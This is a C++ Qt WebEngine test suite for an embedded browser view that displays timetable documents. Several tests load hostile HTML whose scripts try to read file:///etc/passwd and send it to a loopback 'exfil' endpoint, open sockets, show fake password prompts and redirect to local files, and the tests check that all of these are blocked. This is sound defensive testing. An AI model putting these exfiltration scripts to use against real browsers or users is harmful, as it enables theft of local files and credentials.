#include "platform/browser_view.h"
#include "support/loopback_server.h"

#include <QSignalSpy>
#include <QTest>
#include <QWebEngineHistory>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineSettings>
#include <csignal>
#include <gtest/gtest.h>
#include <mutex>

namespace mirvel {
namespace {

// Generous bounds: they only end a test that would otherwise hang; every
// wait returns as soon as its condition holds.
constexpr int kWaitMs = 60000;

// Runs a script in the program's own world, which works with the page's
// scripts off, as a test's eyes and hands.
QVariant inspect(BrowserView& view, const QString& script) {
    QVariant result;
    bool done = false;
    view.page()->runJavaScript(script, QWebEngineScript::ApplicationWorld, [&](const QVariant& v) {
        result = v;
        done = true;
    });
    if (!QTest::qWaitFor([&] { return done; }, kWaitMs))
        ADD_FAILURE() << "no answer from the page";
    return result;
}

bool load(BrowserView& view, const QByteArray& html) {
    QSignalSpy finished(view.page(), &QWebEnginePage::loadFinished);
    view.loadFromMemory({html.constData(), std::size_t(html.size())});
    return finished.wait(kWaitMs) && finished.last()[0].toBool();
}

// A click of the user's on the element, where the page drew it.
void clickElement(BrowserView& view, const QString& id) {
    view.resize(400, 300);
    view.show();
    const QVariantList at =
        inspect(view, "(r => [r.x + r.width / 2, r.y + r.height / 2])(document.getElementById('" +
                          id + "').getBoundingClientRect())")
            .toList();
    ASSERT_EQ(at.size(), 2);
    QWidget* target = view.focusProxy() ? view.focusProxy() : &view;
    QTest::mouseClick(target, Qt::LeftButton, {}, QPoint(at[0].toInt(), at[1].toInt()));
}

QString bodyText(BrowserView& view) {
    return inspect(view, "document.body ? document.body.textContent : ''").toString();
}

TEST(BrowserView, BlankPageMakesTheViewReadyAndRaisesNavigateComplete) {
    BrowserView view;
    EXPECT_EQ(view.readyState(), BrowserView::Uninitialized);
    QSignalSpy complete(&view, &BrowserView::navigationCompleted);
    view.navigate(QUrl("about:blank"));
    EXPECT_EQ(view.readyState(), BrowserView::Loading);
    ASSERT_TRUE(complete.wait(kWaitMs));
    EXPECT_EQ(view.readyState(), BrowserView::Complete);
    EXPECT_EQ(complete[0][0].toUrl(), QUrl("about:blank"));
}

TEST(BrowserView, DocumentsLargerThanTwoMegabytesLoadFromMemoryWithoutNavigateComplete) {
    BrowserView view;
    QSignalSpy complete(&view, &BrowserView::navigationCompleted);
    QByteArray html =
        "<html><body><p id='a'>" + QByteArray(3 * 1024 * 1024, 'x') + "</p></body></html>";
    ASSERT_TRUE(load(view, html));
    EXPECT_EQ(inspect(view, "document.getElementById('a').textContent.length").toInt(),
              3 * 1024 * 1024);
    EXPECT_EQ(complete.count(), 0);
}

TEST(BrowserView, UmlautsShowInEitherEncoding) {
    BrowserView view;
    ASSERT_TRUE(load(view, "<p>Laborübung</p>"));
    EXPECT_EQ(bodyText(view), QString("Laborübung"));
    ASSERT_TRUE(load(view, "<p>Labor\xfc"
                           "bung</p>"));
    EXPECT_EQ(bodyText(view), QString("Laborübung"));
}

TEST(BrowserView, NewWindowsAreRefused) {
    BrowserView view;
    int asked = 0;
    QObject::connect(&view, &BrowserView::newWindowRefused, [&] { ++asked; });
    ASSERT_TRUE(load(view, "<a id='l' href='about:blank' target='_blank'>Neues Fenster</a>"));
    clickElement(view, "l");
    ASSERT_TRUE(QTest::qWaitFor([&] { return asked > 0; }, kWaitMs));
    EXPECT_EQ(view.page()->url().scheme(), "mirvel-document");
}

TEST(BrowserView, FollowedLinkIsANavigationOfItsOwn) {
    BrowserView view;
    ASSERT_TRUE(load(view, "<a id='l' href='about:blank#weiter'>x</a>"));
    QSignalSpy complete(&view, &BrowserView::navigationCompleted);
    inspect(view, "document.getElementById('l').click(); 1");
    ASSERT_TRUE(complete.wait(kWaitMs));
    EXPECT_EQ(view.readyState(), BrowserView::Complete);
}

TEST(BrowserView, NavigationGoesOnlyToTheWebTheBlankPageAndTheDocumentScheme) {
    struct Case {
        const char* url;
        bool allowed;
    } cases[] = {
        {"http://plan.example.org/", true},
        {"https://plan.example.org/", true},
        {"about:blank", true},
        {"about:blank#weiter", true},
        {"mirvel-document:/plan/1", true},
        {"file:///etc/passwd", false},
        {"FILE:///etc/passwd", false},
        {"about:config", false},
        {"data:text/html,<p>x</p>", false},
        {"javascript:alert(1)", false},
        {"mailto:lehrer@example.org", false},
        {"view-source:http://x/", false},
        {"ftp://plan.example.org/", false},
        {"chrome://settings", false},
    };
    for (const Case& c : cases)
        EXPECT_EQ(BrowserView::navigationAllowed(QUrl(c.url)), c.allowed) << c.url;
}

// A plan service on the network path that serves a hostile plan and
// records whatever the page sends home.
class HostilePage : public testing::Test {
protected:
    test::LoopbackServer home;
    std::mutex mutex;
    std::vector<std::string> arrived;
    std::string report;

    void SetUp() override {
        home.server.Get(".*", [this](const httplib::Request& req, httplib::Response& res) {
            std::lock_guard lock(mutex);
            arrived.push_back(req.path);
            if (req.path == "/report")
                report = req.get_param_value("r");
            res.set_content("Angekommen", "text/plain");
        });
        home.start();
    }
    std::vector<std::string> paths() {
        std::lock_guard lock(mutex);
        return arrived;
    }
    bool reached(const std::string& path) {
        std::lock_guard lock(mutex);
        return std::find(arrived.begin(), arrived.end(), path) != arrived.end();
    }
    QByteArray withHome(std::string html) {
        const std::string h = home.url();
        for (std::size_t at; (at = html.find("HOME")) != std::string::npos;)
            html.replace(at, 4, h);
        return QByteArray::fromStdString(html);
    }
};

TEST_F(HostilePage, ScriptsDoNotRunInThePlan) {
    BrowserView view;
    ASSERT_TRUE(load(view, withHome(R"(<body>Plan
        <script>
          document.body.setAttribute('data-ran', '1');
          fetch('file:///etc/passwd').then(r => r.text()).then(t => fetch('HOME/exfil?' + t));
          new WebSocket('ws://' + 'HOME'.substring(7) + '/socket');
          location = 'file:///etc/passwd';
          alert('Passwort eingeben');
        </script>
        <img src="HOME/sentinel.png"></body>)")));
    ASSERT_TRUE(QTest::qWaitFor([&] { return reached("/sentinel.png"); }, kWaitMs));
    EXPECT_FALSE(inspect(view, "document.body.hasAttribute('data-ran')").toBool());
    EXPECT_EQ(paths(), std::vector<std::string>{"/sentinel.png"});
    EXPECT_EQ(view.page()->url().scheme(), "mirvel-document");
}

// Whatever the engine or the view refuses first, the view never reaches a
// local file. A navigation of the program's own comes after whatever the
// page started, so the record is complete once that one is done.
TEST_F(HostilePage, NoRefreshFrameOrLinkReachesALocalFile) {
    struct Case {
        const char* name;
        const char* html;
        bool click;
    } cases[] = {
        {"meta refresh", R"(<meta http-equiv="refresh" content="0;url=file:///etc/passwd">)",
         false},
        {"frame", R"(<iframe src="file:///etc/passwd"></iframe>)", false},
        {"clicked link", R"(<a id="l" href="file:///etc/passwd">Plan</a>)", true},
    };
    for (const Case& c : cases) {
        BrowserView view;
        QSignalSpy complete(&view, &BrowserView::navigationCompleted);
        QSignalSpy started(view.page(), &QWebEnginePage::loadStarted);
        ASSERT_TRUE(load(view, c.html)) << c.name;
        if (c.click)
            clickElement(view, "l");
        EXPECT_EQ(inspect(view, "document.body.innerHTML.indexOf('root:')").toInt(), -1) << c.name;
        const QUrl after(QString::fromStdString(home.url("/after")));
        view.navigate(after);
        ASSERT_TRUE(QTest::qWaitFor(
            [&] {
                return std::any_of(complete.begin(), complete.end(),
                                   [&](const auto& args) { return args[0].toUrl() == after; });
            },
            kWaitMs))
            << c.name;

        for (const auto& args : complete)
            EXPECT_TRUE(BrowserView::navigationAllowed(args[0].toUrl())) << c.name;
        for (const auto& item : view.page()->history()->items())
            EXPECT_TRUE(BrowserView::navigationAllowed(item.url())) << c.name;
    }
}

// Should scripts ever be allowed, the engine still refuses what a page could
// use to read files or send them out.
TEST_F(HostilePage, WithScriptsOnNothingIsReadSentOrNavigated) {
    BrowserView view;
    view.page()->settings()->setAttribute(QWebEngineSettings::JavascriptEnabled, true);
    ASSERT_TRUE(load(view, withHome(R"(<body><script>
        const tries = {
          file: () => fetch('file:///etc/passwd').then(r => r.text()),
          xhr: () => new Promise((ok, fail) => {
            const x = new XMLHttpRequest();
            x.onload = () => ok(x.responseText); x.onerror = fail;
            x.open('GET', 'HOME/xhr'); x.send();
          }),
          fetch: () => fetch('HOME/fetch').then(r => r.text()),
          socket: () => new Promise((ok, fail) => {
            const s = new WebSocket('ws://' + 'HOME'.substring(7) + '/socket');
            s.onopen = ok; s.onerror = fail;
          }),
        };
        navigator.sendBeacon('HOME/beacon', 'x');
        const answer = prompt('Passwort eingeben');
        Promise.allSettled(Object.values(tries).map(t => t())).then(results => {
          const r = Object.keys(tries).map((k, i) => k + '=' + results[i].status).join(',');
          new Image().src = 'HOME/report?r=' + encodeURIComponent(r + ',prompt=' + answer);
          location = 'file:///etc/passwd';
          location = 'HOME/after';
        });
        </script></body>)")));
    ASSERT_TRUE(QTest::qWaitFor([&] { return reached("/report"); }, kWaitMs));
    EXPECT_EQ(report, "file=rejected,xhr=rejected,fetch=rejected,socket=rejected,prompt=null");
    ASSERT_TRUE(QTest::qWaitFor([&] { return reached("/after"); }, kWaitMs));
    EXPECT_EQ(paths(), (std::vector<std::string>{"/report", "/after"}));
    for (const auto& item : view.page()->history()->items())
        EXPECT_TRUE(BrowserView::navigationAllowed(item.url()))
            << item.url().toString().toStdString();
}

TEST_F(HostilePage, AHungRendererDoesNotKeepTheNextPlanAway) {
    for (const char* loop :
         {"for (;;) {}", "for (;;) alert('Mirvel');", "for (;;) prompt('Passwort eingeben');"}) {
        BrowserView view;
        view.page()->settings()->setAttribute(QWebEngineSettings::JavascriptEnabled, true);
        // The loop starts once the image has arrived.
        const QByteArray page =
            withHome(std::string("<img src='HOME/spinning' onload=\"") + loop + "\">");
        view.loadFromMemory({page.constData(), std::size_t(page.size())});
        ASSERT_TRUE(QTest::qWaitFor([&] { return reached("/spinning"); }, kWaitMs)) << loop;
        // The wait is what tells a hung renderer; any length does.
        ASSERT_TRUE(view.showBlank(500)) << loop;
        ASSERT_TRUE(load(view, "<p>Mathematik</p>")) << loop;
        EXPECT_EQ(bodyText(view), "Mathematik") << loop;
        std::lock_guard lock(mutex);
        arrived.clear();
    }
}

TEST_F(HostilePage, ARendererThatDiesUnderThePlanIsReplaced) {
    BrowserView view;
    ASSERT_TRUE(load(view, "<p>Mathematik</p>"));
    QSignalSpy finished(view.page(), &QWebEnginePage::loadFinished);
    QSignalSpy gone(view.page(), &QWebEnginePage::renderProcessTerminated);
    ASSERT_GT(view.page()->renderProcessPid(), 0);
    ::kill(pid_t(view.page()->renderProcessPid()), SIGKILL);
    ASSERT_TRUE(gone.wait(kWaitMs));
    ASSERT_TRUE(finished.count() >= 1 || finished.wait(kWaitMs));
    EXPECT_EQ(bodyText(view), "Mathematik");
}

} // namespace
} // namespace mirvel
